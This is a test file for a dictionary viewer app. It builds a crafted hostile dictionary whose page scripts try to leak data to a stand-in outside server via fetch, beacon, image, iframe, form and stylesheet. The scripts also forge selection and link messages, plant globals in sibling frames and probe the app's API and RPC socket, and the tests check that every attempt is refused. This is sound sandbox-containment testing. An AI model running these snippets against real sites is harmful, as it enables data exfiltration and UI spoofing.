// A crafted dictionary whose pages try to leak, to act on their own and to fill the window's
// history; and the heights and selection its pages report.
import { copyFileSync, mkdirSync, writeFileSync } from "node:fs";
import { createServer, type Server } from "node:http";
import { join } from "node:path";
import type { Frame, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import { writeDictionary } from "../lexkit/testing/writer.ts";
import { type AppSession, dictionaryOrigin, freePort, openApp, startAppSession } from "./helpers.ts";
import { dictFrameOf, fixtures, openGroup } from "./word_support.ts";

/**
 * Set once in beforeAll and shared by the tests below, each of which opens and closes a window of
 * its own. The core, its log, the clipboard and the dictionaries live on from test to test, so a
 * count or a stored value has to be compared with its state just before.
 */
let s: AppSession;
let outside: Server;
let outsidePort: number;
/**
 * Paths of the requests the outside server got, in order of arrival. The list is not emptied
 * between tests, so a check that it is empty also covers what the pages of earlier tests sent.
 */
const outsideRequests: string[] = [];
/**
 * The id expected for hostile.mdx, the first path handed to openGroup; plain.mdx is expected as 2.
 * Swapping the two paths would make the frame lookups find the wrong dictionary's page.
 */
const hostile = 1;

/** The entry's script, run when its page loads (no user action). */
const onLoad = (code: string) => `<script>addEventListener("load", function () { ${code} });</script>`;

/** A selection the page's script posts by itself, of a text the user never selected. */
const forge = `<script>function forge(x, y) {
  parent.postMessage({ source: "yarvo-page", type: "selection", text: "forged",
    rect: { x: x, y: y, width: 30, height: 12 } }, "*");
}</script>`;
/**
 * Tells what earlier pages left in its document (a global, a prototype's property, a mark planted
 * in any frame it can reach), then leaves the same itself, in every frame it can reach, for good.
 */
const freshEntry = `<p id="fresh"></p><script>
  document.getElementById("fresh").textContent =
    [typeof window.__earlier, typeof Object.prototype.__earlierProto, typeof window.__planted].join(" ");
  window.__earlier = 1;
  Object.prototype.__earlierProto = 1;
  function plant() {
    for (var i = 0; i < parent.length; i++) {
      try {
        var w = parent.frames[i];
        if (w === window) continue;
        w.__planted = 1;
        w.document.documentElement.setAttribute("data-planted", "1");
      } catch (e) {}
    }
  }
  plant();
  setInterval(plant, 10);
</script>`;

function entries(): { key: string; record: string }[] {
  const leak = (path: string) => `http://127.0.0.1:OUTSIDE/${path}`;
  return [
    { key: "target", record: '<p id="t">target page</p>' },
    {
      key: "leak",
      record:
        `<p>leaks</p><form id="f" action="${leak("form")}" method="post"><input name="w" value="leak"></form>` +
        onLoad(
          `window.__refused = [];
           document.addEventListener("securitypolicyviolation", function (e) { __refused.push(e.blockedURI); });
           fetch("${leak("fetch")}", { mode: "no-cors" }).catch(function () {});
           navigator.sendBeacon("${leak("beacon")}", "leak");
           new Image().src = "${leak("image")}";
           var f = document.createElement("iframe"); f.src = "${leak("frame")}"; document.body.append(f);
           try { document.getElementById("f").submit(); } catch (e) {}
           var l = document.createElement("link"); l.rel = "stylesheet"; l.href = "${leak("css")}"; document.head.append(l);`,
        ),
    },
    {
      key: "auto",
      record:
        '<p id="auto">acts on its own</p>' +
        onLoad(
          `for (var i = 0; i < 50; i++) history.pushState({ i: i }, "", "#step" + i);
           window.__sound = "pending";
           new Audio("sound://hello.spx").play().then(function () { __sound = "played"; }, function (e) { __sound = e.name; });
           parent.postMessage({ source: "yarvo-page", type: "link", url: "entry://target" }, "*");
           setTimeout(function () { location.href = "entry://target"; }, 50);
           setTimeout(function () { location.href = "${leak("away")}"; }, 100);
           setTimeout(function () { window.__acted = 1; }, 150);`,
        ),
    },
    {
      key: "clicky",
      record:
        "<button id=\"play\" onclick=\"var a = new Audio('sound://hello.spx'); a.onloadedmetadata = function () { window.__duration = a.duration; }; a.play().then(function () { window.__sound = 'played'; }, function (e) { window.__sound = e.name; })\">play</button>" +
        '<button id="go" onclick="location.href = \'entry://target\'">go</button>',
    },
    {
      key: "tall",
      record: '<div style="height:3000px">tall</div><a id="short" href="entry://short">short</a>',
    },
    { key: "short", record: '<div style="height:35px">short</div>' },
    { key: "select", record: '<p>pick <span id="w">this word</span> here</p>' },
    {
      key: "forge",
      record:
        '<p style="margin:0"><span id="edge">edge</span> of the page</p>' +
        forge +
        onLoad(
          `var n = 0;
           var t = setInterval(function () { forge(200, 200); if (++n === 5) clearInterval(t); }, 50);`,
        ),
    },
    {
      key: "far",
      record:
        // after the click's own (empty) selection has been reported
        '<button id="far-up" onclick="setTimeout(forge, 300, -5000, -5000)">up</button>' +
        '<button id="far-down" onclick="setTimeout(forge, 300, 100000, 100000)">down</button>' +
        forge,
    },
    ...["fresh1", "fresh2", "fresh3"].map((key) => ({ key, record: freshEntry })),
  ].map((e) => ({ ...e, record: e.record.replaceAll("OUTSIDE", String(outsidePort)) }));
}

beforeAll(async () => {
  // The port comes first because both the server and the records made by entries() need it.
  outsidePort = await freePort();
  // Answers any request with 200 and an open CORS header, so a request that fails in a page was
  // not turned down by this server. The path is recorded before the answer goes out, so even a
  // page that ignores the answer leaves a trace.
  outside = createServer((req, res) => {
    outsideRequests.push(req.url ?? "");
    res.writeHead(200, { "content-type": "text/plain", "access-control-allow-origin": "*" });
    res.end("outside");
  });
  // Waits until the server really listens. Otherwise an empty request list could just mean that
  // nothing was there to be reached.
  await new Promise<void>((r) => outside.listen(outsidePort, "127.0.0.1", () => r()));
  s = await startAppSession("yarvo-contain-");
  const dir = join(s.work, "dicts");
  mkdirSync(dir);
  writeDictionary(dir, "hostile.mdx", {
    encoding: "UTF-8",
    attributes: { Title: "Hostile" },
    entries: entries(),
  });
  copyFileSync(join(fixtures, "demo", "sounds.mdd"), join(dir, "hostile.mdd"));
  // Puts a script of the asked name in the dictionary's folder for the service worker test, which
  // registers /sw.js.
  writeFileSync(join(dir, "sw.js"), "self.addEventListener('fetch', function () {});");
  // a second dictionary with the same words, so that the word page shows panels
  writeDictionary(dir, "plain.mdx", {
    encoding: "UTF-8",
    entries: [
      "auto",
      "clicky",
      "fresh1",
      "fresh2",
      "fresh3",
      "leak",
      "select",
      "short",
      "tall",
      "target",
    ].map((key) => ({
      key,
      record: `<p>${key}</p>`,
    })),
  });
  // Opened only now that the files are all written. The order of the paths decides the ids:
  // hostile 1, plain 2.
  await openGroup(s.client, [join(dir, "hostile.mdx"), join(dir, "plain.mdx")]);
});
afterAll(async () => {
  // When startAppSession has failed, s is undefined and this step does nothing, so the server
  // below is still closed. The session stops first because close calls back only after the
  // server's connections have ended.
  await s?.stop();
  await new Promise((r) => outside?.close(r));
});

const hostileFrame = (page: Page): Promise<Frame> => dictFrameOf(page, hostile);

/**
 * Gives 0 while the frame has no box, so a poll goes on trying instead of failing on null.
 */
const panelHeight = async (page: Page) =>
  (await page.locator(`iframe[data-dict-id="${hostile}"]`).boundingBox())?.height ?? 0;

describe("a dictionary page on its own", () => {
  test("sends nothing to an outside server: no fetch, beacon, image, frame, form or style sheet", async () => {
    const page = await openApp(s.context, s.core, "/word/leak");
    const frame = await hostileFrame(page);
    // fetch, beacon, image, frame and style sheet are each refused by the page's rules, which say
    // so; the form is refused by the sandbox as it is sent
    await expect
      .poll(() =>
        frame.evaluate(() => (window as unknown as { __refused?: string[] }).__refused?.length ?? 0),
      )
      .toBe(5);
    // Read only after the five refusals are in. The page's script asks for the style sheet last,
    // after submitting the form, so by the fifth refusal the form has had its turn as well.
    expect(outsideRequests).toEqual([]);
    await page.close();
  });

  test("cannot register a service worker", async () => {
    const page = await openApp(s.context, s.core, "/word/target");
    const frame = await hostileFrame(page);
    // Both outcomes become plain strings, because only a serialisable value comes back from the
    // frame and a rejection would end the test before its check.
    const r = await frame.evaluate(() =>
      navigator.serviceWorker.register("/sw.js").then(
        () => "registered",
        (e: Error) => `refused: ${e.name}`,
      ),
    );
    // Only the start is compared; the name of the error after it is left open.
    expect(r).toMatch(/^refused/);
    await page.close();
  });

  test("neither moves the window nor plays a sound nor leaves, and its history steps stay its own", async () => {
    const page = await openApp(s.context, s.core, "/word/target");
    await hostileFrame(page);
    // Taken on the target page, before the search, as the base for the count at the end of the
    // test.
    const before = await page.evaluate(() => history.length);
    // Counts the log lines with exactly this message. The log belongs to the core and outlives a
    // page, so the test compares with an earlier count instead of expecting 1.
    const ignored = async () =>
      (await s.client.core.logger.entries()).filter(
        (e) => e.message === "Ignored entry://target: not started by the user",
      ).length;
    const ignoredBefore = await ignored();
    await page.getByTestId("search-input").fill("auto");
    await page.getByTestId("search-input").press("Enter");
    await page.waitForURL(/\/word\/auto$/);
    const frame = await hostileFrame(page);
    // the page's timers have all run (its own links are stopped in the frame, without the user) and
    // its sound has its answer; the window refused the link message it forged, and logged it
    await frame.waitForFunction(() => {
      const w = window as unknown as { __acted?: number; __sound?: string };
      return w.__acted === 1 && w.__sound !== "pending";
    });
    await expect.poll(ignored).toBe(ignoredBefore + 1);
    expect(new URL(page.url()).pathname).toBe("/word/auto");
    // Shows that the frame still holds the auto page. The pushState calls change just the hash, up
    // to #step49, so the query still starts with ?page= if nothing else has moved the frame.
    expect(
      await frame.evaluate(() => [document.getElementById("auto")?.textContent, location.search]),
    ).toEqual(["acts on its own", expect.stringMatching(/^\?page=/)]);
    // On refusal __sound holds the error's name, which is not pinned here; anything but "played"
    // passes.
    expect(await frame.evaluate(() => (window as unknown as { __sound: string }).__sound)).not.toBe("played");
    // The search for "auto" accounts for the one added step. A frame's pushState entries normally
    // count in the window's history too, so with a length of 2 before, the result must be 3 and
    // not 53.
    expect(await page.evaluate(() => history.length)).toBe(before + 1);
    expect(outsideRequests).toEqual([]);
    await page.close();
  });
});

describe("a page's script started by the user", () => {
  test("plays a sound:// sound and opens an entry:// word", async () => {
    const page = await openApp(s.context, s.core, "/word/clicky");
    const frame = await hostileFrame(page);
    // A real mouse click, which gives the frame the user's action that the load script of the auto
    // entry lacks.
    await frame.locator("#play").click();
    await expect
      .poll(() => frame.evaluate(() => (window as unknown as { __sound?: string }).__sound))
      .toBe("played");
    // onloadedmetadata fires before play() resolves, so __duration is set once __sound reads
    // "played". A length above 0.2 seconds shows that actual audio was decoded and not an empty
    // answer.
    expect(
      await frame.evaluate(() => (window as unknown as { __duration: number }).__duration),
    ).toBeGreaterThan(0.2);
    // The button makes the same assignment to location.href as the auto entry's timer; the
    // difference is that a click starts it, and here the window must follow.
    await frame.locator("#go").click();
    await page.waitForURL(/\/word\/target$/);
    await page.close();
  });
});

describe("panel heights", () => {
  test("a short entry after a long one of the same dictionary shows at its own height", async () => {
    const page = await openApp(s.context, s.core, "/word/tall");
    const frame = await hostileFrame(page);
    // The panel has to reach the tall entry's height first. Without this wait the short entry
    // could follow a panel that had never grown, and the test would prove nothing about a height
    // left over.
    await expect.poll(() => panelHeight(page)).toBeGreaterThan(3000);
    await frame.locator("#short").click();
    await page.waitForURL(/\/word\/short$/);
    // the frame in its panel: while the lookup runs the page shows on its own, and between the two
    // there is no frame to measure
    const panel = page
      .locator(`[data-testid="word-panels"][data-args='{"word":"short"}']`)
      .getByTestId("word-panel")
      .locator(`iframe[data-dict-id="${hostile}"]`);
    // The div is 35px high, and the upper bound of 100 leaves some room for margins while ruling
    // out the 3000 of the entry before. A missing box counts as 0, which is out of range, so the
    // poll goes on.
    await expect
      .poll(async () => (await panel.boundingBox())?.height ?? 0)
      .toSatisfy((h: number) => h >= 35 && h < 100);
    await page.close();
  });
});

describe("the selection hook", () => {
  test("reports the text selected in a page to the UI", async () => {
    const page = await openApp(s.context, s.core, "/word/select");
    const frame = await hostileFrame(page);
    await frame.locator("#w").click();
    // Playwright makes this selection by script, without mouse input, so the click before it
    // supplies the user's action.
    await frame.locator("#w").selectText();
    const iframe = page.locator(`iframe[data-dict-id="${hostile}"]`);
    // The selected text travels from the frame to the UI, which puts it on the iframe element as
    // an attribute. That takes a moment, hence the poll.
    await expect.poll(() => iframe.getAttribute("data-selected-text")).toBe("this word");
    await page.close();
  });
});

describe("the selection menu of a page", () => {
  /** Counts the forged selections the window received and every showing of the menu (run before the app). */
  const watch = () => {
    const w = window as unknown as { __forged: number; __menus: number };
    w.__forged = 0;
    w.__menus = 0;
    addEventListener("message", (e) => {
      // Messages of other kinds arrive here too, and data may be null or a plain value, so the
      // text is looked up with care.
      if ((e.data as { text?: unknown } | null)?.text === "forged") w.__forged++;
    });
    let shown = false;
    // Counts changes from absent to present, not mutations: a menu that stays through ten
    // mutations adds 1, and one that closes and opens again adds 2. The document itself is
    // observed because the body does not exist yet when this runs.
    new MutationObserver(() => {
      const now = document.querySelector("[data-testid=page-selection-menu]") !== null;
      if (now && !shown) w.__menus++;
      shown = now;
    }).observe(document, { childList: true, subtree: true });
  };
  // The name goes in as an argument because the callback runs in the browser and cannot see this
  // function's variables.
  const read = (page: Page, name: "__forged" | "__menus") =>
    page.evaluate((n) => (window as unknown as Record<string, number>)[n], name);
  /** Two frames of the window, for what a message started to be drawn. */
  const drawn = (page: Page) =>
    page.evaluate(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))));

  // Checks that the menu's box lies wholly within the hostile frame's box. Playwright gives both
  // in the coordinates of the top window, so they compare directly: a frame at x 100 and 600 wide
  // allows the menu to end at 700 at most. The menu must already be showing, or its box is null
  // and the check throws.
  async function inside(page: Page): Promise<void> {
    const frame = (await page.locator(`iframe[data-dict-id="${hostile}"]`).boundingBox())!;
    const menu = (await page.getByTestId("page-selection-menu").boundingBox())!;
    expect(menu.x).toBeGreaterThanOrEqual(frame.x);
    expect(menu.y).toBeGreaterThanOrEqual(frame.y);
    expect(menu.x + menu.width).toBeLessThanOrEqual(frame.x + frame.width);
    expect(menu.y + menu.height).toBeLessThanOrEqual(frame.y + frame.height);
  }

  test("a selection the page's script posts with no user action shows nothing; one the user makes at the left edge shows the menu inside the page", async () => {
    // Opened by hand, because watch has to be installed before the app's first script runs for the
    // counters to miss nothing.
    const page = await s.context.newPage();
    await page.addInitScript(watch);
    await page.goto(s.core.authUrl("/word/forge"));
    const frame = await hostileFrame(page);
    // The page posts every 50 ms and stops after five. Waiting for all five makes the zero below
    // mean that the messages came and were passed over, not that they were still on their way.
    await expect.poll(() => read(page, "__forged")).toBe(5);
    await drawn(page);
    expect(await read(page, "__menus")).toBe(0);

    // Selects the word "edge" by real mouse input. The paragraph has no margin, so the word lies
    // at the far left, where a menu centred on it could stick out of the page.
    await frame.locator("#edge").dblclick();
    await page.getByTestId("page-selection-menu").waitFor();
    await inside(page);
    // Emptied first, so that the "edge" read back can only have come from the menu's copy button.
    await page.evaluate(() => navigator.clipboard.writeText(""));
    await page.getByTestId("page-menu-copy").click();
    await expect.poll(() => page.evaluate(() => navigator.clipboard.readText())).toBe("edge");
    await page.close();
  });

  // The two buttons post rectangles far outside the page, at -5000 and at 100000 in both
  // directions, so the menu's place has to be limited at the top left and at the bottom right.
  test.each([["#far-up"], ["#far-down"]])(
    "a selection posted while the user acts (%s) keeps the menu inside the page",
    async (button) => {
      const page = await openApp(s.context, s.core, "/word/far");
      const frame = await hostileFrame(page);
      await frame.locator(button).click();
      await page.getByTestId("page-selection-menu").waitFor();
      await inside(page);
      // Nothing is selected in the page itself, so the menu seen above was brought up by the
      // posted message.
      expect(await frame.evaluate(() => String(document.getSelection()))).toBe("");
      await page.close();
    },
  );
});

/** The dictionary ids that have a spare frame loaded in the page, waiting. */
async function loadedSpares(page: Page): Promise<number[]> {
  const ids: number[] = [];
  // Goes through the frames of the window, the top one included; only an address with ?spare=
  // first in its query is kept. Ids are not made unique, so two spares of dictionary 1 give [1, 1,
  // 2] and a poll for [1, 2] goes on waiting.
  for (const frame of page.frames()) {
    const url = new URL(frame.url());
    if (!url.search.startsWith("?spare=")) continue;
    // A frame can go away or load anew during the question. That counts as not loaded, and the
    // caller's poll asks again.
    const loaded = await frame.evaluate(() => document.readyState === "complete").catch(() => false);
    // one already taken for a page is named for its dictionary
    const taken = await (await frame.frameElement()).getAttribute("data-dict-id");
    if (taken !== null) continue;
    // The dictionary's id is read from the host name: one that starts with d2- gives 2. A host of
    // another form gives undefined and is left out.
    const id = /^d(\d+)-/.exec(url.hostname)?.[1];
    if (loaded && id) ids.push(Number(id));
  }
  return ids.sort();
}

/** Enter in the search bar, once both dictionaries have a spare frame waiting. */
async function searchWithSpares(page: Page, word: string): Promise<Frame> {
  // Without this wait the word might open before a spare is ready, and the tests below would not
  // be looking at a page in a spare frame.
  await expect.poll(() => loadedSpares(page)).toEqual([1, 2]);
  // the home page stays below a word page: the bar of the page on top
  const on = page.url().includes("/word/")
    ? page.locator('[data-page="WordDisplay"]')
    : page.getByTestId("home");
  await on.getByTestId("search-input").fill(word);
  await on.getByTestId("search-input").press("Enter");
  // The word goes into the pattern unescaped, so it must be plain letters and digits, as it is for
  // all callers here.
  await page.waitForURL(new RegExp(`/word/${word}$`));
  return hostileFrame(page);
}

describe("a page shown in a spare frame", () => {
  test("runs in a document of its own for every word: nothing of an earlier page's script is left", async () => {
    const page = await openApp(s.context, s.core, "/");
    await page.getByTestId("home").waitFor();
    // from the home page, from a word page's search bar, and again from home after the back arrow
    for (const [word, back] of [
      ["fresh1", false],
      ["fresh2", false],
      ["fresh3", true],
    ] as const) {
      // Only the third round goes home first, so the rounds start from home, from a word page and
      // from home after a word page.
      if (back) {
        await page.locator('[data-page="WordDisplay"]').getByTestId("word-back").click();
        await page.waitForURL(/\/$/);
      }
      const frame = await searchWithSpares(page, word);
      // The entry's script fills this paragraph while the page loads. A global left by an earlier
      // page would turn the first "undefined" of its text into "number".
      await frame.locator("#fresh").waitFor();
      expect(
        await frame.evaluate(() => ({
          // left by the test in the page of the word before
          marked: typeof (window as unknown as { __marked?: number }).__marked,
          text: document.getElementById("fresh")?.textContent,
          planted: document.documentElement.getAttribute("data-planted"),
          // the document the frame loaded: a spare's, the page written into it
          loaded: performance.getEntriesByType("navigation")[0]?.name.includes("?spare="),
          address: location.search.startsWith("?page="),
        })),
        word,
      ).toEqual({
        marked: "undefined",
        text: "undefined undefined undefined",
        planted: null,
        loaded: true,
        address: true,
      });
      // Left after the checks, for the next round to look for. It covers a global set from outside
      // the page's own script, beside the marks freshEntry leaves.
      await frame.evaluate(() => {
        (window as unknown as { __marked: number }).__marked = 1;
      });
      const iframe = page.locator(`iframe[data-dict-id="${hostile}"]`);
      // Checked in each round, since a spare is created before its word is known and has to carry
      // the same limits and the same origin as any page of the dictionary.
      expect(await iframe.getAttribute("sandbox"), word).toBe("allow-scripts allow-same-origin");
      expect(new URL(frame.url()).origin, word).toBe(dictionaryOrigin(s.core, hostile));
    }
    await page.close();
  });

  test("reaches neither the UI, nor another dictionary's page, nor a spare frame, nor the RPC", async () => {
    const page = await openApp(s.context, s.core, "/");
    await page.getByTestId("home").waitFor();
    const frame = await searchWithSpares(page, "target");
    // spares of both dictionaries are loaded beside the page while it tries
    await expect.poll(() => loadedSpares(page)).toEqual([1, 2]);
    // The function runs inside the dictionary's frame, so the three addresses are passed in as
    // arguments. Each attempt ends in a word or a number, which lets one comparison cover them
    // all.
    const r = await frame.evaluate(
      async ({ api, socket, outside }) => {
        // Turns an access into "read" when it succeeds and into the error's name when it throws. A
        // browser throws SecurityError for the document of another origin.
        const refused = (run: () => unknown) => {
          try {
            run();
            return "read";
          } catch (e) {
            return (e as Error).name;
          }
        };
        // the frames the page can name (other pages and spares may not even be among them)
        let reachable = 0;
        // Counts the frames other than its own whose document can be read. With the UI's other
        // frames closed to it the count stays 0, however many there are.
        for (let i = 0; i < parent.length; i++) {
          const w = parent.frames[i];
          if (w !== window && refused(() => w.document) === "read") reachable++;
        }
        return {
          document: refused(() => parent.document.body),
          address: refused(() => parent.location.href),
          reachable,
          api: await fetch(api).then(
            () => "read",
            (e: Error) => e.name,
          ),
          outside: await fetch(outside, { mode: "no-cors" }).then(
            () => "sent",
            (e: Error) => e.name,
          ),
          socket: await new Promise<string>((resolve) => {
            // Whichever event comes first settles the promise, so a refused connection ends as a
            // value and not as a test that hangs.
            const ws = new WebSocket(socket);
            ws.onopen = () => resolve("open");
            ws.onerror = () => resolve("refused");
          }),
        };
      },
      {
        api: `${s.core.url}api/session`,
        socket: `ws://${new URL(s.core.url).host}/rpc`,
        outside: `http://127.0.0.1:${outsidePort}/spare`,
      },
    );
    expect(r).toEqual({
      document: "SecurityError",
      address: "SecurityError",
      reachable: 0,
      api: "TypeError",
      outside: "TypeError",
      socket: "refused",
    });
    // fetch reports a TypeError for a request that was never sent as well as for an answer
    // withheld from the page; the empty list shows that the one to /spare was not sent.
    expect(outsideRequests).toEqual([]);
    await page.close();
  });
});
